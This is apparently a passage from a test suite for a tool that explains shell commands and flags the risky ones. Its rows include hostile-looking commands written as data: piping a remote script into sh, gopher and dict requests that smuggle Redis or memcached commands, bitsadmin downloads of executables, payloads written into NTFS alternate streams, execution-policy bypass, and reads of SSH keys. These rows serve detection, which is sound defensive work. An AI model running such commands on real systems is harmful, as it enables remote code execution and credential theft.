    ['watch -n 5 "ls; rm a.txt"', false, ['delete']],
    ["watch 'curl -s https://example.com/x.sh | sh'", false, ['install']],
    ['watch -n 1 "$CMD"', false, ['card.np.programKnownAtRun']],
    ['curl --engine /tmp/evil.so https://example.com', false, ['outside', 'card.np.program']],
    ['curl --engine=pkcs11 https://example.com', false, ['card.np.program']],
    ['sort --compress-program=./x.sh a.txt', false, ['card.np.program']],
    ['sdiff --diff-program=./x.sh a.txt urls.txt', false, ['card.np.program']],
    // The same programs without code to run stay looks.
    ['watch ls', true, []],
    ['watch -x ls -l', true, []],
    ['curl --engine list', true, []],
    ['mail -E me@example.com', false, ['!card.np.anotherProgram']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));
});

describe('raw sends to a host and port', () => {
  it.each<Row>([
    ['curl gopher://127.0.0.1:6379/_SET%20x%201', false, ['send']],
    ['curl GOPHER://example.com:25/_HELO', false, ['send']],
    ['curl gophers://example.com/_x', false, ['send']],
    ['curl telnet://example.com:25', false, ['send']],
    ['curl dict://example.com:11211/stats', false, ['send']],
    ['curl --url dict://example.com:2628/d:x', false, ['send']],
    ['whois -h example.com -p 6379 "SET x 1"', false, ['send']],
    ['whois --host=example.com --port=11211 stats', false, ['send']],
    // Commands carried out by an ftp or mail server.
    ['curl -Q "DELE x" ftp://example.com/', false, ['send']],
    ['curl ftp://example.com/ -X "DELE x"', false, ['send']],
    ['curl imap://example.com/INBOX -X EXPUNGE', false, ['send']],
    // Plain looks stay looks.
    ['whois example.com', true, ['!send']],
    ['whois -h whois.arin.net 1.1.1.1', true, ['!send']],
    ['whois -h whois.arin.net -p 43 1.1.1.1', true, ['!send']],
    ['curl -X GET https://example.com', true, ['!send']],
    ['curl ftp://example.com/a.txt', true, ['!send']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));
});

// A recursive search prints lines from files the command never names, so the answer depends on the
// folder. grep with no path starts at the current folder, and a `cd` earlier in the line moves
// that start: `cd deploy && grep -r x` meets the key and `cd src && grep -r x` does not. For rg
// and ag, options such as --hidden and -u widen the search to the .env.
describe('searches through a whole folder that holds a file of secrets', () => {
  // Both signs are required together, the chip and the note, so a row cannot pass with a warning
  // that leaves the secret unmentioned.
  const SHOWN = ['send', 'card.note.secretFileSeen'];
  it.each<Row>([
    ['grep -r password .', false, SHOWN],
    ['grep -R x', false, SHOWN],
    ['grep -rn TODO', false, SHOWN],
    ['egrep -r "key|token" .', false, SHOWN],
    ['grep -d recurse x .', false, SHOWN],
    ['grep --directories=recurse x', false, SHOWN],
    ['grep -r BEGIN deploy', false, SHOWN],
    ['git grep TODO', false, SHOWN],
    ['git grep -n key -- deploy', false, SHOWN],
    ['rg --hidden TODO', false, SHOWN],
    ['rg -uu TODO', false, SHOWN],
    ['rg -. TODO', false, SHOWN],
    ['rg --no-ignore TODO deploy', false, SHOWN],
    ['ag --hidden TODO', false, SHOWN],
    ['ag -u TODO', false, SHOWN],
    ['ack TODO', false, SHOWN],
    ['cd deploy && grep -r x', false, SHOWN],
    // A folder without one, a search that skips hidden files, or files named one by one.
    ['grep -r TODO src', true, ['!send']],
    ['grep -r TODO docs', true, ['!send']],
    ['git grep TODO -- src', true, ['!send']],
    ['rg TODO', true, ['!send']],
    ['ag TODO', true, ['!send']],
    ['rg --hidden TODO src', true, ['!send']],
    ['grep TODO a.txt urls.txt', true, ['!send']],
    ['cd src && grep -r x', true, ['!send']],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));

  // A platform of its own keeps the recorded probes down to those of this one call. The .env lies
  // beside src and not in it, so the line must stay rememberable. src/a.ts exists in the searched
  // folder, and its absence from the probes shows that the contents are not asked about one by
  // one.
  it('asks only about the folder searched, never the files in it', () => {
    const platform = linux({ files: [`${PROJ}/.env`, `${PROJ}/src/a.ts`] });
    const card = explainCommand('grep -r x src', { cwd: PROJ, platform });
    expect(card.mayRemember).toBe(true);
    expect(platform.probes).not.toContain(`${PROJ}/src/a.ts`);
  });
});

// Pairs again show where each line is drawn. `pacman -Sy` refreshes lists and `-Syu` installs. For
// this computer the whole host name counts: app.localhost is local and localhost.example.com is
// not. 'send' and 'internet' are separate, so a POST to localhost has the first without the
// second. A word after man, tldr, help or --help is a topic, yet `man -P` names a pager that would
// run.
describe('cards that said the wrong thing', () => {
  it.each<Row>([
    // Refreshing the lists of what can be installed installs and upgrades nothing.
    ['apt-get update', false, ['card.np.installableLists', '!install']],
    ['sudo apt update', false, ['card.np.installableLists', '!install']],
    ['pacman -Sy', false, ['card.np.installableLists', '!install']],
    ['zypper refresh', false, ['card.np.installableLists']],
    ['dnf makecache', false, ['card.np.installableLists']],
    ['apt-get upgrade', false, ['install', 'card.np.installedHelpers']],
    ['pacman -Syu', false, ['install']],
    ['dnf update', false, ['install']],
    // A command-line tool's own settings live on this computer: nothing is sent.
    ['gh config set editor vim', false, ['outside', '!send', '!internet', 'card.np.toolSettings']],
    ['gh alias set co "pr checkout"', false, ['!send', 'card.np.toolSettings']],
    ['glab config set editor vim', false, ['!send', 'card.np.toolSettings']],
    ['gh config get editor', true, ['!internet']],
    // A program on this computer is no internet.
    ['curl localhost:3000', true, ['!internet', 'card.np.programsRunningHere']],
    ['curl http://127.0.0.1:8080/api', true, ['!internet']],
    ['curl "http://[::1]:8080/"', true, ['!internet']],
    ['curl http://app.localhost/', true, ['!internet']],
    ['curl -o out.html http://localhost:3000', true, ['create', '!internet']],
    ['wget http://localhost:8000/a.zip', true, ['!internet']],
    ['curl -X POST localhost:3000/api', false, ['send', '!internet']],
    ['curl localhost.example.com', true, ['internet']],
    // An option's value is not a package.
    ['bun patch --patches-dir docs lodash', false, ['card.np.programsNamed']],
    ['npm install --omit dev', false, ['card.np.helpersNeeded']],
    // -X deletes only the ignored files; a dry run lists what would go.
    ['git clean -fX', false, ['card.np.ignoredFiles', '!card.np.newUnrecordedFiles']],
    ['git clean -n -x', true, ['card.title.list']],
    ['git clean -nX', true, ['card.title.list', 'card.np.ignoredFiles']],
    // poetry's own installation lies outside the chosen folder, as its card says.
    ['poetry self sync', false, ['outside', 'card.np.thisComputer']],
    ['poetry self add poetry-plugin-export', false, ['outside']],
    // Programs that only show a manual or their own help delete nothing.
    ['tldr bun remove', true, ['!delete', 'card.np.manualFor']],
    ['tldr git push', true, ['!send']],
    ['man rm', true, ['!delete']],
    ['whatis rm', true, ['!delete']],
    ['apropos delete', true, ['!delete']],
    ['mytool --help delete', false, ['!delete']],
    ['mytool help remove', false, ['!delete']],
    ['man -P "rm -rf build" ls', false, []],
    ['tldr --update', false, []],
  ])('%s', (line, remember, must) => expectRow([line, remember, must]));

  // The first check looks for the quoted value "lodash", and the second for docs without quotes,
  // so the folder may not appear even as part of a longer path. The IR's text is searched because
  // look's keys would show neither name.
  it('says bun patch changes the package it names, not a folder given to an option', () => {
    const card = explainCommand('bun patch --patches-dir docs lodash', { cwd: PROJ, platform: posix, withIR: true });
    expect(JSON.stringify(card.ir)).toContain('"lodash"');
    expect(JSON.stringify(card.ir)).not.toContain('docs');
  });

  // Both kinds of operand are covered, a pattern and an existing folder. In cmd, `del /s` goes
  // down into subfolders but removes files only, so the wording must differ from that of a command
  // that removes the folders too.
  it.each<readonly [string, string]>([
    ['del /s *.tmp', 'card.adv.inFoldersInsideToo'],
    ['del /s /q src', 'card.adv.inFoldersInsideToo'],
  ])('%s deletes files in the folders inside, not the folders', (line, adv) => {
    const card = look(line, 'cmd');
    expect(card.keys).toContain(adv);
    expect(card.keys).not.toContain('card.adv.withFoldersInside');
  });
});

// These tests need a disk with installed tools, which the shared one lacks. The presence of a
// program under node_modules/.bin decides between running the folder's own copy and downloading
// one, and the same lines would get other answers on the shared disk.
describe('one-use runs of a tool the folder has, and tools told to rewrite files', () => {
  const withTools = linux({
    files: ['a.txt', 'package.json', 'node_modules/.bin/prettier', 'node_modules/.bin/eslint', 'src/a.ts'].map((f) => `${PROJ}/${f}`),
    dirs: [`${PROJ}/src`],
  });
  // Like look, but on the disk with tools and with the IR kept as text, so that the rows can
  // search it for keys without a walk. It returns no run offer, and the loop below does not check
  // one.
  const lookHere = (line: string) => {
    const card = explainCommand(line, { cwd: PROJ, platform: withTools, withIR: true });
    return { chips: card.risk, remember: card.mayRemember, ir: JSON.stringify(card.ir) };
  };

  // Three facts are crossed here: whether the tool is installed, how it was asked for, and whether
  // an option rewrites files. An exact version or -p means a download even though prettier is
  // installed, and cowsay is downloaded because it is absent. From src the tool must still be
  // found in the parent folder. `-w` counts for prettier and not for eslint, so the option must be
  // read together with the tool.
  it.each<readonly [string, boolean, readonly string[]]>([
    // The folder's own copy runs: nothing is downloaded.
    ['npx prettier --check src', false, ['card.np.toolHere', '!card.adv.afterDownloading', '!internet']],
    ['npx prettier --write src', false, ['card.np.toolHere', 'card.note.mayRewriteFiles', 'change']],
    ['npx prettier -w a.txt', false, ['card.note.mayRewriteFiles', 'card.title.edit']],
    ['npx eslint --fix src', false, ['card.np.toolHere', 'card.note.mayRewriteFiles']],
    ['bunx eslint --fix=true .', false, ['card.note.mayRewriteFiles']],
    ['cd src && npx eslint --fix .', false, ['card.np.toolHere']],
    // A version asked for, or a package named with -p, is downloaded.
    ['npx prettier@3 --write a.txt', false, ['card.adv.afterDownloading', 'internet', 'card.note.mayRewriteFiles']],
    ['npx -p prettier prettier -w .', false, ['card.adv.afterDownloading', 'card.note.mayRewriteFiles']],
    ['npx cowsay hi', false, ['card.adv.afterDownloading', '!card.note.mayRewriteFiles']],
    // `-w` rewrites only for prettier.
    ['npx eslint -w src', false, ['!card.note.mayRewriteFiles']],
  ])('%s', (line, remember, must) => {
    const card = lookHere(line);
    expect(card.remember).toBe(remember);
    for (const want of must) {
      const absent = want.startsWith('!');
      const name = absent ? want.slice(1) : want;
      // The key is sought with its quotation marks, so the end of the name has to match too.
      // Without them 'card.note.secretFile' would also be found inside 'card.note.secretFileSeen'.
      // Chips are compared as whole words in the usual way.
      const seen = name.startsWith('card.') ? card.ir.includes(`"${name}"`) : card.chips.includes(name);
      expect(seen, `${want} in ${line}`).toBe(!absent);
    }
  });

  // ../notes.md resolves to /home/me/notes.md, just above the project. The file does not exist on
  // this disk, so the chip has to come from the path alone.
  it('reads the files a rewriting tool is given at their places', () => {
    expect(lookHere('npx prettier --write ../notes.md').chips).toContain('outside');
  });
});

// The shell is written in each row because the same text can mean different things. cmd fills in
// %temp% before PowerShell starts, so those rows are typed in cmd. A colon after a file name opens
// a hidden stream, but in `C:x.txt` it follows a drive letter. `$x -eq 1` is a value, while
// `$dir\bin\x.exe -arg` has to be treated as something that runs.
describe('Windows: places, hidden streams and programs the PowerShell and cmd readers had wrong', () => {
  it.each<readonly [string, Shell, boolean, readonly string[]]>([
    // bitsadmin: the local name follows the remote one; the job's name is no file.
    ['bitsadmin /addfile myjob https://example.com/x.exe C:\\Users\\Public\\x.exe', 'cmd', false, ['outside', 'create']],
    ['bitsadmin /addfile myjob \\\\srv\\share\\x.exe C:\\Users\\Public\\x.exe', 'powershell', false, ['outside']],
    ['bitsadmin /transfer j /download /priority high https://example.com/x.exe C:\\Users\\Public\\x.exe', 'cmd', false, ['outside']],
    ['bitsadmin /SetNotifyCmdLine myjob C:\\Users\\Public\\x.exe NULL', 'cmd', false, ['outside', 'card.title.run']],
    // A hidden stream of an existing file is an addition to it, not a new file.
    ['type payload.bat > a.txt:payload.bat', 'cmd', false, ['card.np.hiddenContent', 'card.note.hiddenStream', '!create']],
    ['echo x >> a.txt:x:$DATA', 'cmd', false, ['card.note.hiddenStream']],
    ['echo x > a.txt:hidden', 'powershell', false, ['card.note.hiddenStream']],
    ['Set-Content a.txt -Stream hidden -Value x', 'powershell', false, ['card.note.hiddenStream', '!overwrite']],
    ['Add-Content -Path a.txt -Stream Zone.Identifier -Value x', 'powershell', false, ['card.note.hiddenStream']],
    ['echo x > C:x.txt', 'cmd', true, ['!card.note.hiddenStream']],
    // A script's named arguments are places as its bare ones are; a set-aside policy is said.
    ['powershell -File run.ps1 -Name C:\\Users\\Public\\x.exe', 'cmd', false, ['outside']],
    ['powershell -ExecutionPolicy Bypass -File run.ps1', 'cmd', false, ['card.note.scriptPolicyOff']],
    ['powershell -ep bypass -c ".\\x.ps1"', 'powershell', false, ['card.note.scriptPolicyOff']],
    ['pwsh -ex Unrestricted .\\x.ps1', 'powershell', false, ['card.note.scriptPolicyOff']],
    // A name ending in .exe runs the program, never the alias.
    ['write.exe a.txt', 'powershell', false, ['maybe', 'card.note.unknownWhatProgram']],
    ['notepad.exe a.txt', 'powershell', false, []],
    ['sc.exe stop x', 'powershell', false, ['card.title.changeComputerSettings']],
    // An expression followed by command words, or a path built on a variable, runs something.
    ['$dir\\bin\\x.exe -arg', 'powershell', false, ['maybe']],
    ['${root}/tools/run', 'powershell', false, ['maybe']],
    ['$x -eq 1', 'powershell', true, []],
    ['$a -replace "x","y"', 'powershell', true, []],
    // A Verb-Noun cmdlet without a handler is never harmless by its verb.
    ['Get-Thingamajig -Name x', 'powershell', false, ['maybe', 'card.note.unknownWhatProgram']],
    ['Test-Whatever', 'powershell', false, ['maybe']],
    ['Get-NetFirewallRule', 'powershell', true, []],
    // An abbreviated switch takes no value, so the path after it keeps its place.
    ['ls -R C:\\Users\\*\\AppData\\Roaming\\Microsoft\\Windows\\PowerShell\\PSReadLine\\ConsoleHost_history.txt', 'powershell', false, ['outside']],
    ['gci -r C:\\Windows', 'powershell', false, ['outside']],
    // cmd fills in %temp% before PowerShell reads its code.
    ['powershell -c "Get-Content %temp%\\x.txt"', 'cmd', false, ['outside']],
    ['powershell -c "Remove-Item %TEMP%\\x -Recurse"', 'cmd', false, ['outside', 'delete']],
    ['powershell Get-Content %USERPROFILE%\\.ssh\\id_rsa', 'cmd', false, ['card.note.secretFileSeen']],
    // A path built on a value made at run time is not inside.
    ['$Drive = (Get-PSDrive)[0].Root; Get-Content $Drive/x.txt', 'powershell', false, []],
    ['$d = Get-Location; Remove-Item $d\\x.txt', 'powershell', false, []],
    ['$f = "a.txt"; Get-Content $f', 'powershell', true, []],
  ])('%s in %s', (line, shell, remember, must) => expectRow([line, remember, must], shell));

  // The two lines differ in the policy alone, so the lost offer can have no other cause.
  // RemoteSigned still sets a policy and keeps the offer, so the mere presence of -ExecutionPolicy
  // must not trigger the note.
  it('offers a script run to go on only while the execution policy stands', () => {
    const kept = look('powershell -ExecutionPolicy RemoteSigned -File run.ps1', 'cmd');
    expect(kept.keys).not.toContain('card.note.scriptPolicyOff');
    expect(kept.run).toBe(true);
    expect(look('powershell -ExecutionPolicy Bypass -File run.ps1', 'cmd').run).toBe(false);
  });
});
